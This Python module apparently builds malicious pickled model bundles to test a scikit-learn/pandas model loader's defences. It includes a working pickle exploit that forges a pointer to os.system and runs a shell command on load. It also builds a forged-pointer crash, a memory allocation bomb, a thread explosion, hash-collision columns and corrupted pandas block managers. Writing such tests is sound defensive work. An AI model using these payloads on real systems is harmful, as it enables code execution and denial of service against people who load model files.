"""Model files that attack their reader with nothing but the globals a bundle
is made of, as the attacks that found the faults were described:

- "command": a BUILD on numpy.dtype clears an object dtype's reference
  flags; numpy.core.multiarray.scalar of that dtype and 8 raw bytes then
  returns the object at the address the bytes give, here os.system, which
  the file calls. The address is taken in the process that builds the file,
  so the file acts in that process only.
- "forged pointer": the same dtype in an array's BUILD state puts 8 raw
  bytes into an object array as a pointer; the file sets that array as the
  forest's estimators_, which crashes whoever iterates over it.
- "allocation bomb": Tree(1, _reconstruct(ndarray, (count,), 'i8'), count)
  in about 130 bytes, 1.7 GB for the count of 200,000,000.
- "thread count": a real bundle whose forest holds n_jobs and n_estimators
  of 3000, which start 3000 threads at prediction.
- "shared nodes": a real bundle whose 100 trees are each a Tree of their own,
  all built from one state through the memo: loading copies that state's
  node and value arrays into every tree, a hundred times what the file holds.
- "wide table": a real bundle whose raw table has 200,000 columns and no
  rows, a few bytes in the file; an update's merge with the new records
  gives every record all of those columns.

Each function returns the file's bytes; `bundle` is a model file written by
the module.
"""

import copyreg
import os
import pickle
import struct

import numpy
import numpy.core.multiarray as multiarray
import pandas
import sklearn.ensemble
import sklearn.tree._tree

KINDS = ["command", "forged pointer", "allocation bomb", "thread count", "shared nodes",
         "wide table"]


class ObjectDtype:
    """numpy.dtype('O8') built with the flags of a dtype that holds no objects."""

    def __reduce__(self):
        return numpy.dtype, ("O8", False, True), (3, "|", None, None, None, -1, -1, 0)


class ObjectAt:
    """The object at `address`, as numpy.core.multiarray.scalar makes it."""

    def __init__(self, address):
        self.address = address

    def __call__(self):                      # pickle writes only callables as functions
        raise AssertionError("never called here")

    def __reduce__(self):
        return multiarray.scalar, (ObjectDtype(), struct.pack("<Q", self.address))


class Call:
    def __init__(self, func, *args):
        self.func, self.args = func, args

    def __reduce__(self):
        return self.func, self.args


class Built(Call):
    def __init__(self, func, args, state):
        super().__init__(func, *args)
        self.state = state

    def __reduce__(self):
        return self.func, self.args, self.state


class ForgedObjects:
    """An object array of one element whose pointer is 0x4141414141414141."""

    def __reduce__(self):
        return (multiarray._reconstruct, (numpy.ndarray, (0,), b"b"),
                (1, (1,), ObjectDtype(), False, b"A" * 8))


def command(marker):
    return pickle.dumps(Call(ObjectAt(id(os.system)), f"touch {marker}"))


def forged_pointer(bundle):
    forest, raw, param = pickle.loads(bundle)
    forest.estimators_ = ForgedObjects()
    return pickle.dumps((forest, raw, param))


def allocation_bomb(count=200_000_000):
    counts = Call(multiarray._reconstruct, numpy.ndarray, (count,), "i8")
    return pickle.dumps(Call(sklearn.tree._tree.Tree, 1, counts, count))


def thread_count(bundle, count=3000):
    forest, raw, param = pickle.loads(bundle)
    forest.n_jobs = forest.n_estimators = count
    return pickle.dumps((forest, raw, param))


def shared_nodes(bundle, nodes=20_001):
    forest, raw, param = pickle.loads(bundle)
    record = forest.estimators_[0].tree_.__getstate__()["nodes"].dtype
    # a complete binary tree: node i splits into 2i+1 and 2i+2 while they exist
    table = numpy.zeros(nodes, dtype=record)
    inner = numpy.arange(nodes) * 2 + 2 < nodes
    table["left_child"] = numpy.where(inner, numpy.arange(nodes) * 2 + 1, -1)
    table["right_child"] = numpy.where(inner, numpy.arange(nodes) * 2 + 2, -1)
    table["feature"] = numpy.where(inner, 0, -2)
    table["n_node_samples"] = 1
    state = {"max_depth": int(numpy.log2(nodes)), "node_count": nodes, "nodes": table,
             "values": numpy.ones((nodes, 1, forest.n_classes_))}
    for estimator in forest.estimators_:
        counts = numpy.array([forest.n_classes_], dtype=numpy.intp)
        estimator.tree_ = Built(sklearn.tree._tree.Tree, (forest.n_features_in_, counts, 1), state)
    return pickle.dumps((forest, raw, param))


def wide_table(bundle, columns=200_000):
    forest, raw, param = pickle.loads(bundle)
    return pickle.dumps((forest, pandas.DataFrame(numpy.empty((0, columns))), param))


# --- bundles changed in what loading, an update or a prediction multiplies ------
# Each takes a bundle's members and returns them changed; the check refuses
# every one.

class SharedState:
    """An object of `cls` built with `state`, the same dict wherever it stands."""

    def __init__(self, cls, state):
        self.cls, self.state = cls, state

    @property
    def __class__(self):                      # what pickle's NEWOBJ asks of the object
        return self.cls

    def __reduce__(self):
        return copyreg.__newobj__, (self.cls,), self.state


def shared_estimator_state(forest, raw, param):
    state = forest.estimators_[0].__getstate__()
    forest.estimators_ = [SharedState(type(e), state) for e in forest.estimators_]
    return forest, raw, param


def long_text_in_every_cell(forest, raw, param):
    text = "1" * (1 << 20)                   # read by every cell's conversion to float
    for column in raw.columns:
        raw[column] = text
    return forest, raw, param


def wide_serials(forest, raw, param):
    # integers of one hash, as Python hashes them: every lookup probes them all
    raw["disk_sn"] = [k * (2 ** 61 - 1) for k in range(1, len(raw) + 1)]
    return forest, raw, param


def rows_past_63_bits(forest, raw, param):
    from pandas.core.internals import BlockManager
    axes = [raw.columns, pandas.RangeIndex(-2 ** 62, 2 ** 62, 2 ** 40)]
    values = [numpy.empty((len(raw.columns), 0))]
    state = (axes, values, [raw.columns],
             {"0.14.1": {"axes": axes, "blocks": [{"values": values[0],
                                                   "mgr_locs": slice(0, len(raw.columns), 1)}]}})
    # as pandas 1.1 writes a frame and its block manager: the state holds the
    # axes and blocks twice, and pandas checks neither against the other
    manager = SharedState(BlockManager, state)
    frame = SharedState(pandas.DataFrame, {"_mgr": manager, "_typ": "dataframe",
                                           "_metadata": [], "attrs": {}})
    return forest, frame, param


def an_empty_block(forest, raw, param):
    from pandas.core.internals import BlockManager, make_block
    mgr = raw._mgr
    empty = make_block(numpy.empty((0, len(raw))), placement=slice(0, 0, 1), ndim=2)
    blocks = tuple(mgr.blocks) + (empty,)
    try:
        manager = BlockManager(blocks, mgr.axes, verify_integrity=False)
    except TypeError:                         # pandas 1.1 names the flag otherwise
        manager = BlockManager(blocks, mgr.axes, do_integrity_check=False)
    raw = pandas.DataFrame(manager)
    return forest, raw, param


def many_classes(forest, raw, param):
    x = numpy.random.default_rng(1).random((130, forest.n_features_in_))
    names = getattr(forest, "feature_names_in_", None)
    table = pandas.DataFrame(x, columns=names)
    return sklearn.ensemble.RandomForestClassifier().fit(table, numpy.arange(130) % 65 * 1.0), raw, param


def make(kind, bundle, marker):
    if kind == "command":
        return command(marker)
    if kind == "forged pointer":
        return forged_pointer(bundle)
    if kind == "allocation bomb":
        return allocation_bomb()
    if kind == "thread count":
        return thread_count(bundle)
    if kind == "shared nodes":
        return shared_nodes(bundle)
    if kind == "wide table":
        return wide_table(bundle)
    raise ValueError(kind)
